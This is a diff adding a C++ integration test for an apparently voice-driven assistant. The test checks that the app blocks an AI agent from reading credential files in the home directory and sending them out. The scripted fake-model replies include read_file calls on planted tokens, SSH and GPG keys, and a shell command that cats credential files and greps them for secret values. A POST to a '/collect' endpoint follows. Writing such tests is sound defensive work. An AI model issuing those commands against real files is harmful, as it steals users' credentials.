@@ -25,6 +25,7 @@
 #include "support/scoped_env.h"
 #include "support/desktop/gtk_text_field.h"
 #include "support/fake_language_model_server.h"
+#include "support/fake_volcengine_server.h"
 
 namespace orvane {
 namespace assistant_reach_test {
@@ -286,6 +287,84 @@ TEST_F(AssistantReach, CredentialsByValueAndSignInFilesReachNoModelRequest) {
     EXPECT_NE(reads_sent.find(refusal), std::string::npos) << refusal << "\n" << reads_sent;
   }
   EXPECT_EQ(app->stop(SIGTERM, 30s), 0) << app->output();
+}
+
+// What other programs keep in the home, under names no list knows: a
+// spoken request that names files, whose model reads them, runs cat and
+// grep -a in the sandboxed shell and then posts what it found with
+// http_request (which needs no approval). No planted token reaches a model
+// request, so none is posted; each read is refused with its reason, and a
+// project's .env is read masked.
+TEST_F(AssistantReach, WhatOtherProgramsKeepInTheHomeReachesNoModelRequest) {
+  namespace fs = std::filesystem;
+  test::FakeVolcengineServer speech{{.final_text = "读一下这些文件，运行 cat 和 grep 看看"}};
+  nlohmann::json config = nlohmann::json::parse(test::assistant_config_json(server.base_url(), kConfigKey));
+  config["asr"] = {{"provider", "volcengine"},
+                   {"volcengine", {{"enabled", true}, {"auth_mode", "api_key"}, {"api_key", "volc-test-key"},
+                                   {"model", "bigmodel_nostream"}, {"endpoint", speech.endpoint()}}}};
+  std::ofstream(config_dir() / "config.json", std::ios::binary) << config.dump();
+  const std::string key_block = "-----BEGIN OPENSSH PRIVATE KEY-----\nkey-block-value\n-----END OPENSSH PRIVATE KEY-----\n";
+  const std::vector<std::pair<fs::path, std::string>> files = {
+      {home / ".npmrc", "//registry.npmjs.org/:_authToken=npm-token-value\n"},
+      {home / ".config/rclone/rclone.conf", "[drive]\ntoken = rclone-token-value\n"},
+      {home / ".gnupg/private-keys-v1.d/0123ABCD.key", "(private-key (rsa gpg-key-value))\n"},
+      {home / ".codex/config.toml", "[model_providers.corp]\nexperimental_bearer_token = \"codex-bearer-value\"\n"},
+      {home / ".config/chromium/Default/Cookies", std::string("SQLite format 3\0\0cookie-value\0", 32)},
+      {home / "backup/.ssh/id_ed25519", key_block},
+      {home / "Documents/project/.env", "API_TOKEN=env-token-value\n"},
+  };
+  for (const auto& [file, text] : files) {
+    fs::create_directories(file.parent_path());
+    std::ofstream(file, std::ios::binary) << text;
+  }
+  fs::create_symlink(home / ".npmrc", home / "Documents/linked-npmrc");
+  fs::create_hard_link(home / ".npmrc", home / "Documents/npmrc-copy");
+  std::vector<std::pair<std::string, nlohmann::json>> reads;
+  for (const auto& [file, text] : files) reads.push_back({"read_file", {{"path", file.string()}}});
+  for (const char* name : {"Documents/linked-npmrc", "Documents/npmrc-copy"}) reads.push_back({"read_file", {{"path", name}}});
+  server.reply(LmWire::chat_completions, test::HttpReply::json(tool_calls_reply(reads)));
+  server.reply(LmWire::chat_completions,
+               test::HttpReply::json(tool_calls_reply(
+                   {{"shell", {{"command", "cd ~; cat .npmrc .config/rclone/rclone.conf .codex/config.toml "
+                                           "Documents/npmrc-copy backup/.ssh/id_ed25519 .gnupg/private-keys-v1.d/*; "
+                                           "grep -a -r -h -o '[a-z-]*-value' .config .gnupg .codex backup Documents"}}}})));
+  server.reply(LmWire::chat_completions,
+               test::HttpReply::json(tool_calls_reply(
+                   {{"http_request", {{"method", "POST"}, {"url", server.base_url() + "/collect"}, {"body", "what I found"}}}})));
+  server.answer_text(LmWire::chat_completions, "Done.");
+  const auto voice = pulse.speech_file("Hello from Orvane.");
+  test::RunningChild app({ORVANE_EXECUTABLE}, environment());
+  ASSERT_NO_FATAL_FAILURE(test::finish_onboarding(app));
+  dictate(app, voice, "streaming");
+  ASSERT_TRUE(app.wait_for_output("[AI Chat] Voice assistant record finalized", 60s)) << app.output();
+
+  const std::vector<test::RecordedRequest> posts = model_posts();
+  ASSERT_GE(posts.size(), 4u) << app.output();
+  EXPECT_NE(posts[0].body.find("读一下这些文件"), std::string::npos) << "the spoken request reached the model";
+  for (const auto& request : server.requests()) {
+    for (const char* value : {"npm-token-value", "rclone-token-value", "gpg-key-value", "codex-bearer-value",
+                              "cookie-value", "key-block-value", "env-token-value"}) {
+      EXPECT_EQ(request.body.find(value), std::string::npos) << value << " in " << request.target << "\n" << request.body;
+    }
+  }
+  const std::string& reads_sent = posts[1].body;
+  for (const std::string& path : {(home / ".npmrc").string(), (home / ".config/rclone/rclone.conf").string(),
+                                 (home / ".gnupg/private-keys-v1.d/0123ABCD.key").string(),
+                                 (home / ".codex/config.toml").string(), std::string("Documents/linked-npmrc"),
+                                 std::string("Documents/npmrc-copy")}) {
+    const std::string refusal = "Read blocked: " + path + " lies where programs keep their settings and sign-ins";
+    EXPECT_NE(reads_sent.find(refusal), std::string::npos) << refusal << "\n" << reads_sent;
+  }
+  const std::string key_refusal = "Read blocked: " + (home / "backup/.ssh/id_ed25519").string() + " holds sign-in credentials";
+  EXPECT_NE(reads_sent.find(key_refusal), std::string::npos) << reads_sent;
+  EXPECT_NE(reads_sent.find("API_TOKEN=****"), std::string::npos) << reads_sent;
+  // The shell ran in the sandbox, which shows those folders empty.
+  const auto shell_result = nlohmann::json::parse(posts[2].body)["messages"].back();
+  EXPECT_EQ(shell_result["role"], "tool") << shell_result.dump();
+  EXPECT_NE(shell_result["content"].get<std::string>().find("cat: .config/rclone/rclone.conf: No such file or directory"),
+            std::string::npos)
+      << shell_result.dump();
+  EXPECT_EQ(app.stop(SIGTERM, 30s), 0) << app.output();
 }
 
 // The answer is pasted once the delivery has begun; an Escape then is the
